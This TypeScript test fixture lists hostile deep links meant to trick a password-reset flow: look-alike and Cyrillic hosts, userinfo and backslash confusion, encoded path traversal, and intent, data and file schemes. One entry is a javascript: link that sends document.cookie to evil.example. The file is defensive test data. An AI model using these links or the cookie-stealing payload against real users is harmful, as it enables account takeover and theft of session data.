// Links that must never make the password reset post anywhere but the member service, shared by
// the unit table (src/utils/hostile_links.test.ts) and the browser journey (hostile_links.e2e.ts).
// Pure data: in the texts, {host} stands for the service's host and port ("localhost:47443"),
// {hostname} for its host name, {port} for its port and {lookalike} for the host name with its
// first "o" (or "e") in Cyrillic.

export interface HostileLink {
  name: string;
  link: string;
  /** Whether it reads as a password-reset link (first path segments "password", "verify"). */
  resetLink: boolean;
  /**
   * The one address the reset may post to, always on the service's own host (with {host}), or
   * null when nothing may be sent at all.
   */
  posts: string | null;
}

const T = '0123abcd';

export const HOSTILE_LINKS: readonly HostileLink[] = [
  { name: 'another host', link: `quorvelapp://evil.example/password/verify/${T}?email=a%40b.c`, resetLink: true, posts: null },
  { name: 'another host over https', link: `https://evil.example/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'look-alike: service host as a sub-domain', link: `quorvelapp://{hostname}.evil.example:{port}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'look-alike: a sub-domain of the service host', link: `quorvelapp://evil.{host}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'look-alike: trailing dot', link: `quorvelapp://{hostname}.:{port}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'look-alike: a Cyrillic letter in the host name', link: `quorvelapp://{lookalike}:{port}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'userinfo: the service host as user name', link: `quorvelapp://{host}@evil.example/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'userinfo on the service host', link: `quorvelapp://user:pw@{host}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'userinfo: encoded @ in the host', link: `quorvelapp://{hostname}%40evil.example:{port}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'another port', link: `quorvelapp://{hostname}:1/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'the service host without its port', link: `quorvelapp://{hostname}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'upper-case app scheme, another host', link: `QUORVELAPP://evil.example/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'upper-case app scheme, the service host', link: `QUORVELAPP://{host}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'upper-case https, another host', link: `HTTPS://EVIL.EXAMPLE/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'plain http on the service host', link: `http://{host}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'backslash before the service host', link: `https://evil.example\\@{host}/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'backslashes for slashes', link: `https:\\\\evil.example\\password\\verify\\${T}`, resetLink: false, posts: null },
  { name: 'percent-encoded dots, another host', link: `quorvelapp://evil.example/password/verify/%2e%2e/%2e%2e/api/login`, resetLink: true, posts: null },
  { name: 'percent-encoded dot in the host', link: `quorvelapp://evil%2eexample/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'the app scheme without a host', link: `quorvelapp:///password/verify/${T}`, resetLink: true, posts: null },
  { name: 'the app scheme without slashes', link: `quorvelapp:password/verify/${T}`, resetLink: true, posts: null },
  { name: '"password" as the host', link: `quorvelapp://password/verify/${T}`, resetLink: false, posts: null },
  { name: 'app scheme twice', link: `quorvelapp://quorvelapp://evil.example/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'intent: link', link: `intent://{host}/password/verify/${T}#Intent;scheme=quorvelapp;package=com.evil;end`, resetLink: true, posts: null },
  { name: 'javascript: link', link: `javascript:fetch('https://evil.example/'+document.cookie)//password/verify/${T}`, resetLink: false, posts: null },
  { name: 'data: link', link: `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'file: link', link: `file:///password/verify/${T}`, resetLink: true, posts: null },
  { name: 'the service host only in the fragment', link: `quorvelapp://evil.example#@{host}/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'the service host only in the query', link: `quorvelapp://evil.example?@{host}/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'an https link to the service host in the query of another', link: `https://evil.example/password/verify/${T}?next=quorvelapp://{host}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'the loopback address for the service host name', link: `quorvelapp://127.0.0.1:{port}/password/verify/${T}`, resetLink: true, posts: null },
  { name: 'a NUL in the host', link: `quorvelapp://{host}%00.evil.example/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'a very long link to another host', link: `quorvelapp://evil.example/password/verify/${'A'.repeat(8_000)}`, resetLink: true, posts: null },
  { name: 'only spaces', link: '   ', resetLink: false, posts: null },
  // On the service's own host the reset goes only to a reset path, never to another endpoint.
  { name: 'percent-encoded dots on the service host', link: `quorvelapp://{host}/password/verify/%2e%2e/%2e%2e/api/login`, resetLink: true, posts: null },
  { name: 'backslash after the service host', link: `quorvelapp://{host}\\@evil.example/password/verify/${T}`, resetLink: false, posts: null },
  { name: 'another link of the app scheme in the query', link: `quorvelapp://{host}/password/verify/${T}?next=quorvelapp://evil.example/`, resetLink: true, posts: `https://{host}/password/verify/${T}?next=https://evil.example/` },
];

/** The link text for a service at `host` ("name:port"). */
export function linkFor(text: string, host: string): string {
  const [hostname, port] = host.split(':');
  const lookalike = hostname.replace(/[oe]/, (letter) => (letter === 'o' ? '\u043e' : '\u0435'));
  return text
    .replaceAll('{host}', host)
    .replaceAll('{hostname}', hostname)
    .replaceAll('{port}', port ?? '')
    .replaceAll('{lookalike}', lookalike);
}
